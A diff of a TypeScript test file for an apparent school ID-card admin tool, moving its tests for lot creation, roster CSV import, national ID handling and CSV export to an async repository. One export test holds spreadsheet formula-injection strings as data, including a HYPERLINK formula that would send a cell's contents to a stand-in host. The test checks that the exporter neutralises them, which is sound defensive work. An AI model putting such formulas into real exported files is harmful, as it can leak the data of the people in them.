@@ -4,15 +4,19 @@ import { join } from 'node:path';
 import { Writable } from 'node:stream';
 import { addLot, AdminError, exportApproved, exportCsv, EXPORT_COLUMNS, importAdmissions, listApplications, releaseBinding, writeExportCsv } from './admin';
 import { parseCsv } from './csv';
-import { Repository } from '../storage/repository';
+import { SyncSqliteRepository } from '../storage/repository';
+import { SqliteRepository } from '../storage/sqlite_repository';
 import { makeSampleJpeg } from '../cards/sample_jpeg';
 import { pdfText, tempDir } from '../testing/test_support';
 
 let dir: string;
-let repo: Repository;
+let repo: SyncSqliteRepository;
+// What the commands are given: the same connection, called as the server calls it.
+let store: SqliteRepository;
 beforeEach(() => {
   dir = tempDir();
-  repo = new Repository(join(dir, 'admin.sqlite'));
+  repo = new SyncSqliteRepository(join(dir, 'admin.sqlite'));
+  store = new SqliteRepository(repo);
 });
 afterEach(() => {
   repo.close();
@@ -20,10 +24,10 @@ afterEach(() => {
 });
 
 describe('addLot', () => {
-  it('stores the lot in capitals and the school name tidied', () => {
-    expect(addLot(repo, ' lot2024abc ', '  Sunrise   Academy ')).toEqual({ lot: 'LOT2024ABC', outcome: 'added' });
+  it('stores the lot in capitals and the school name tidied', async () => {
+    expect(await addLot(store, ' lot2024abc ', '  Sunrise   Academy ')).toEqual({ lot: 'LOT2024ABC', outcome: 'added' });
     expect(repo.findLot('LOT2024ABC')).toEqual({ lot: 'LOT2024ABC', schoolName: 'Sunrise Academy' });
-    expect(addLot(repo, 'LOT2024ABC', 'Sunrise High')).toEqual({ lot: 'LOT2024ABC', outcome: 'updated' });
+    expect(await addLot(store, 'LOT2024ABC', 'Sunrise High')).toEqual({ lot: 'LOT2024ABC', outcome: 'updated' });
     expect(repo.findLot('LOT2024ABC')?.schoolName).toBe('Sunrise High');
   });
 
@@ -36,36 +40,36 @@ describe('addLot', () => {
     ['a NUL in the school name', 'LOT2024ABC', 'Sunrise\u0000'],
     ['a C1 control in the school name', 'LOT2024ABC', 'Sunrise \u009b Academy'],
     ['a lost character in the school name', 'LOT2024ABC', 'Sunrise Acad\ufffdmy'],
-  ])('refuses %s', (_label, lot, school) => {
-    expect(() => addLot(repo, lot, school)).toThrow(AdminError);
+  ])('refuses %s', async (_label, lot, school) => {
+    await expect(addLot(store, lot, school)).rejects.toThrow(AdminError);
     expect(repo.listLots()).toEqual([]);
   });
 });
 
 describe('importAdmissions', () => {
-  beforeEach(() => {
-    addLot(repo, 'LOT2024ABC', 'Sunrise Academy');
+  beforeEach(async () => {
+    await addLot(store, 'LOT2024ABC', 'Sunrise Academy');
   });
 
-  it('reads the first column, trims, uppercases and counts what it skipped', () => {
+  it('reads the first column, trims, uppercases and counts what it skipped', async () => {
     const csv = '\ufeffAdmission number,Name\r\n adm100 ,Amina\r\nADM101,"Doe, John"\r\n\r\nadm100,Again\r\n"adm102"\r\n,\r\n';
-    expect(importAdmissions(repo, 'lot2024abc', csv)).toEqual({
+    expect(await importAdmissions(store, 'lot2024abc', csv)).toEqual({
       added: 3, alreadyRegistered: 0, duplicatesInFile: 1, blank: 2, headerSkipped: true, idNumbers: 0, idNumbersReplaced: 0, idNumbersRemoved: 0,
     });
     for (const adm of ['ADM100', 'ADM101', 'ADM102']) expect(repo.hasAdmission('LOT2024ABC', adm)).toBe(true);
     expect(repo.hasAdmission('LOT2024ABC', 'ADMISSION NUMBER')).toBe(false);
 
-    expect(importAdmissions(repo, 'LOT2024ABC', 'ADM102\nADM103\n')).toMatchObject({ added: 1, alreadyRegistered: 1, headerSkipped: false });
+    expect(await importAdmissions(store, 'LOT2024ABC', 'ADM102\nADM103\n')).toMatchObject({ added: 1, alreadyRegistered: 1, headerSkipped: false });
   });
 
-  it('treats a first row without a column name as data', () => {
-    expect(importAdmissions(repo, 'LOT2024ABC', 'ADM200\nADM201')).toMatchObject({ added: 2, headerSkipped: false });
+  it('treats a first row without a column name as data', async () => {
+    expect(await importAdmissions(store, 'LOT2024ABC', 'ADM200\nADM201')).toMatchObject({ added: 2, headerSkipped: false });
     expect(repo.hasAdmission('LOT2024ABC', 'ADM200')).toBe(true);
   });
 
-  it('refuses an unknown lot and an overlong number, adding nothing', () => {
-    expect(() => importAdmissions(repo, 'NOSUCHLOT1', 'ADM1')).toThrow(/does not exist/);
-    expect(() => importAdmissions(repo, 'LOT2024ABC', `ADM1\n${'X'.repeat(31)}`)).toThrow(/^Line 2: .* too long/);
+  it('refuses an unknown lot and an overlong number, adding nothing', async () => {
+    await expect(importAdmissions(store, 'NOSUCHLOT1', 'ADM1')).rejects.toThrow(/does not exist/);
+    await expect(importAdmissions(store, 'LOT2024ABC', `ADM1\n${'X'.repeat(31)}`)).rejects.toThrow(/^Line 2: .* too long/);
     expect(repo.hasAdmission('LOT2024ABC', 'ADM1')).toBe(false);
   });
 
@@ -76,10 +80,10 @@ describe('importAdmissions', () => {
     ['UTF-16 with BOM ("Unicode text", tab-separated)', bom16le('Admission number\tName\r\nadm1\tAmina\r\nÖ-2\tZoë\r\n'), ['ADM1', 'Ö-2']],
     ['UTF-16 BE with BOM', Buffer.concat([Buffer.from([0xfe, 0xff]), Buffer.from('adm1\nadm2\n', 'utf16le').swap16()]), ['ADM1', 'ADM2']],
     ['UTF-8 with BOM', Buffer.from('\ufeffadm_no\nÖ-1\n'), ['Ö-1']],
-  ])('reads %s', (_label, bytes, expected) => {
+  ])('reads %s', async (_label, bytes, expected) => {
     const file = join(dir, 'roster.csv');
     writeFileSync(file, bytes);
-    expect(importAdmissions(repo, 'LOT2024ABC', readFileSync(file))).toMatchObject({ added: expected.length });
+    expect(await importAdmissions(store, 'LOT2024ABC', readFileSync(file))).toMatchObject({ added: expected.length });
     for (const adm of expected) expect(repo.hasAdmission('LOT2024ABC', adm)).toBe(true);
   });
 
@@ -93,18 +97,18 @@ describe('importAdmissions', () => {
     ['a NUL inside UTF-16 with BOM', bom16le('ADM1\r\nADM\u00002\r\n'), /^Line 2: the admission number holds the invisible character U\+0000/],
     ['a bidi override', Buffer.from('ADM1\n\u202eADM2\n'), /^Line 2: the admission number holds the invisible character U\+202E/],
     ['a lost character', Buffer.from('ADM1\n\ufffdADM2\n'), /^Line 2: the admission number holds U\+FFFD/],
-  ])('refuses %s, naming the line and adding nothing', (_label, bytes, message) => {
+  ])('refuses %s, naming the line and adding nothing', async (_label, bytes, message) => {
     const file = join(dir, 'roster.csv');
     writeFileSync(file, bytes);
-    expect(() => importAdmissions(repo, 'LOT2024ABC', readFileSync(file))).toThrow(message);
-    expect(() => importAdmissions(repo, 'LOT2024ABC', readFileSync(file))).toThrow(/Nothing was imported$/);
+    await expect(importAdmissions(store, 'LOT2024ABC', readFileSync(file))).rejects.toThrow(message);
+    await expect(importAdmissions(store, 'LOT2024ABC', readFileSync(file))).rejects.toThrow(/Nothing was imported$/);
     expect(repo.hasAdmission('LOT2024ABC', 'ADM1')).toBe(false);
   });
 });
 
 describe('importAdmissions with national ID numbers', () => {
-  beforeEach(() => {
-    addLot(repo, 'LOT2024ABC', 'Sunrise Academy');
+  beforeEach(async () => {
+    await addLot(store, 'LOT2024ABC', 'Sunrise Academy');
   });
   const idNoOf = (adm: string) => repo.rosterIdNo('LOT2024ABC', adm);
 
@@ -115,8 +119,8 @@ describe('importAdmissions with national ID numbers', () => {
     ['a passport header', 'adm no,ID/Passport number\nadm1,AB1234567\n', { ADM1: 'AB1234567' }, 1],
     ['a header naming something else', 'Admission number,Name\nadm1,Amina\nadm2,"Doe, John"\n', { ADM1: null, ADM2: null }, 0],
     ['a roster without the column', 'adm1\nadm2\n', { ADM1: null, ADM2: null }, 0],
-  ])('reads the second column with %s', (_label, csv, expected, withIdNo) => {
-    expect(importAdmissions(repo, 'LOT2024ABC', csv)).toMatchObject({ idNumbers: withIdNo, idNumbersReplaced: 0, idNumbersRemoved: 0 });
+  ])('reads the second column with %s', async (_label, csv, expected, withIdNo) => {
+    expect(await importAdmissions(store, 'LOT2024ABC', csv)).toMatchObject({ idNumbers: withIdNo, idNumbersReplaced: 0, idNumbersRemoved: 0 });
     for (const [adm, idNo] of Object.entries(expected)) expect(idNoOf(adm)).toBe(idNo);
   });
 
@@ -127,24 +131,24 @@ describe('importAdmissions with national ID numbers', () => {
     ['an overlong number', `adm_no,id_no\nADM1,111\nADM2,${'9'.repeat(31)}\n`, /^Line 3: "9{31}" is too long for a national ID number \(at most 30 characters\)/],
     ['one admission number with two numbers', 'ADM1,111\nADM2,222\nadm1,112\n', /^Line 3: admission number ADM1 is on line 1 already, with another national ID number/],
     ['one admission number with a number and without', 'ADM1,111\nADM1,\n', /^Line 2: admission number ADM1 is on line 1 already/],
-  ])('refuses %s, naming the line and importing nothing', (_label, csv, message) => {
-    expect(() => importAdmissions(repo, 'LOT2024ABC', csv)).toThrow(message);
+  ])('refuses %s, naming the line and importing nothing', async (_label, csv, message) => {
+    await expect(importAdmissions(store, 'LOT2024ABC', csv)).rejects.toThrow(message);
     expect(repo.hasAdmission('LOT2024ABC', 'ADM1')).toBe(false);
   });
 
-  it('counts a number given twice the same way, spaced or not, as a duplicate', () => {
-    expect(importAdmissions(repo, 'LOT2024ABC', 'ADM1,12 345\nadm1,12345\n')).toMatchObject({ added: 1, duplicatesInFile: 1, idNumbers: 1 });
+  it('counts a number given twice the same way, spaced or not, as a duplicate', async () => {
+    expect(await importAdmissions(store, 'LOT2024ABC', 'ADM1,12 345\nadm1,12345\n')).toMatchObject({ added: 1, duplicatesInFile: 1, idNumbers: 1 });
     expect(idNoOf('ADM1')).toBe('12 345');
   });
 
-  it('takes the newer roster’s numbers on a re-import, and an empty cell leaves none', () => {
-    importAdmissions(repo, 'LOT2024ABC', 'ADM1,111\nADM2,222\nADM3,333\nADM4\n');
-    expect(importAdmissions(repo, 'LOT2024ABC', 'ADM1,111\nADM2,229\nADM3,\nADM4,444\nADM5,555\n')).toEqual({
+  it('takes the newer roster’s numbers on a re-import, and an empty cell leaves none', async () => {
+    await importAdmissions(store, 'LOT2024ABC', 'ADM1,111\nADM2,222\nADM3,333\nADM4\n');
+    expect(await importAdmissions(store, 'LOT2024ABC', 'ADM1,111\nADM2,229\nADM3,\nADM4,444\nADM5,555\n')).toEqual({
       added: 1, alreadyRegistered: 4, duplicatesInFile: 0, blank: 0, headerSkipped: false, idNumbers: 4, idNumbersReplaced: 1, idNumbersRemoved: 1,
     });
     expect(['ADM1', 'ADM2', 'ADM3', 'ADM4', 'ADM5'].map(idNoOf)).toEqual(['111', '229', null, '444', '555']);
     // The same number typed another way is no replacement, but is stored as the roster has it now.
-    expect(importAdmissions(repo, 'LOT2024ABC', 'ADM2,22-9\n')).toMatchObject({ idNumbers: 1, idNumbersReplaced: 0, idNumbersRemoved: 0 });
+    expect(await importAdmissions(store, 'LOT2024ABC', 'ADM2,22-9\n')).toMatchObject({ idNumbers: 1, idNumbersReplaced: 0, idNumbersRemoved: 0 });
     expect(idNoOf('ADM2')).toBe('22-9');
   });
 });
@@ -164,16 +168,16 @@ describe('listApplications and exportApproved', () => {
     return id;
   }
 
-  beforeEach(() => {
-    addLot(repo, 'LOT2024ABC', 'Sunrise; "Academy"');
-    importAdmissions(repo, 'LOT2024ABC', 'ADM1\nADM2\nADM3\nADM4\nADM5');
+  beforeEach(async () => {
+    await addLot(store, 'LOT2024ABC', 'Sunrise; "Academy"');
+    await importAdmissions(store, 'LOT2024ABC', 'ADM1\nADM2\nADM3\nADM4\nADM5');
   });
 
-  it('lists every application with its status, text verbatim', () => {
+  it('lists every application with its status, text verbatim', async () => {
     const approvedId = apply('ADM1', tricky);
     apply('ADM2', 'Zoë Renée');
     repo.approve(approvedId);
-    expect(listApplications(repo).map((a) => [a.admNo, a.name, a.status])).toEqual([
+    expect((await listApplications(store)).map((a) => [a.admNo, a.name, a.status])).toEqual([
       ['ADM1', tricky, 'approved'],
       ['ADM2', 'Zoë Renée', 'pending'],
     ]);
@@ -194,7 +198,7 @@ describe('listApplications and exportApproved', () => {
     repo.markPrinted([printed]);
 
     const out = join(dir, 'export', 'batch1');
-    const { count, csvPath } = await exportApproved(repo, out);
+    const { count, csvPath } = await exportApproved(store, out);
     expect(count).toBe(2);
     const rows = parseCsv(readFileSync(csvPath, 'utf8'));
     expect(rows[0]).toEqual([...EXPORT_COLUMNS]);
@@ -215,7 +219,7 @@ describe('listApplications and exportApproved', () => {
 
   it('makes formulas in the export inert and leaves plain phone numbers readable', async () => {
     const formulas = ['=HYPERLINK("http://x.test/?"&A1,"Open")', '@SUM(A1:A9)', '+SUM(A1:A9)', '-1+2', '\t=1+1', '\r=1+1'];
-    addLot(repo, 'LOT2024ABC', formulas[2]);
+    await addLot(store, 'LOT2024ABC', formulas[2]);
     const id = repo.unusedApplicationId();
     repo.saveApplication(
       id,
@@ -234,7 +238,7 @@ describe('listApplications and exportApproved', () => {
     );
     repo.approve(other);
 
-    const { csvPath } = await exportApproved(repo, join(dir, 'out'));
+    const { csvPath } = await exportApproved(store, join(dir, 'out'));
     const text = readFileSync(csvPath, 'utf8');
     const rows = parseCsv(text).slice(1);
     const col = (name: (typeof EXPORT_COLUMNS)[number]) => EXPORT_COLUMNS.indexOf(name);
@@ -252,7 +256,7 @@ describe('listApplications and exportApproved', () => {
 
   it('streams the CSV that exportCsv makes, a row at a time', async () => {
     for (const [adm, name] of [['ADM1', tricky], ['ADM2', '=HYPERLINK("x")'], ['ADM3', 'Zoë; Renée']] as const) repo.approve(apply(adm, name));
-    const apps = listApplications(repo);
+    const apps = await listApplications(store);
     const chunks: Buffer[] = [];
     const out = new Writable({ write: (chunk: Buffer, _encoding, done) => (chunks.push(chunk), done()) });
     async function* oneByOne() {
@@ -264,7 +268,7 @@ describe('listApplications and exportApproved', () => {
   });
 
   it('stops the streamed CSV with the error of its source, the file unfinished', async () => {
-    const apps = [...listApplications(repo)];
+    const apps = [...(await listApplications(store))];
     const out = new Writable({ write: (_chunk, _encoding, done) => done() });
     async function* failing() {
       yield* apps;
@@ -276,9 +280,9 @@ describe('listApplications and exportApproved', () => {
 });
 
 describe('releaseBinding', () => {
-  it('writes a release to the audit log as the command line, once', () => {
-    addLot(repo, 'LOT2024ABC', 'Sunrise Academy');
-    importAdmissions(repo, 'LOT2024ABC', 'ADM1');
+  it('writes a release to the audit log as the command line, once', async () => {
+    await addLot(store, 'LOT2024ABC', 'Sunrise Academy');
+    await importAdmissions(store, 'LOT2024ABC', 'ADM1');
     const id = repo.unusedApplicationId();
     repo.saveApplication(
       id,
@@ -286,8 +290,8 @@ describe('releaseBinding', () => {
       makeSampleJpeg({ size: 64 }),
       `${'a'.repeat(32)}.pdf`,
     );
-    expect(releaseBinding(repo, id.toLowerCase()).released).toBe(true);
-    expect(releaseBinding(repo, id).released).toBe(false);
+    expect((await releaseBinding(store, id.toLowerCase())).released).toBe(true);
+    expect((await releaseBinding(store, id)).released).toBe(false);
     expect(repo.listAuditEntries(id)).toEqual([
       { applicationId: id, action: 'released', detail: 'was bound to national ID number 12345678', actor: 'command line', at: expect.any(String) },
     ]);
